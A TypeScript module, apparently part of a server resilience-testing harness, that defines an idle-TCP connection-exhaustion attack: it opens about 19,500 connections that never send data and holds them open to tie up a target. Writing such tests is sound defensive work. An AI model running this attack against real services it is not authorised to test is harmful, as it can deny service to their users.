import { performance } from 'node:perf_hooks';
import type { Socket } from 'node:net';
import { ATTACKER_ADDRESS } from '../addresses';
import { holdToTheEnd, lanes, type Attack } from '../attack';
import { tcpTo } from '../raw-upgrade';

/** Below the attacker's own limit of open files. */
const IDLE_CONNECTIONS = 19_500;

export const idleTcp: Attack = {
  title: 'idle TCP connections: about 20,000 that never send a byte, 2,000 opening at a time',
  spread: 'one address',
  phaseMs: 15_000,
  async run({ url, ready }) {
    const sockets: Socket[] = [];
    let tried = 0;
    const until = ready();
    await lanes(2000, async () => {
      while (tried < IDLE_CONNECTIONS && performance.now() < until) {
        tried += 1;
        const socket = await tcpTo(url, ATTACKER_ADDRESS);
        if (socket) sockets.push(socket);
      }
    });
    const held = await holdToTheEnd(sockets, until);
    return { summary: `${sockets.length} of ${tried} opened (${held} still open at the end)` };
  },
};
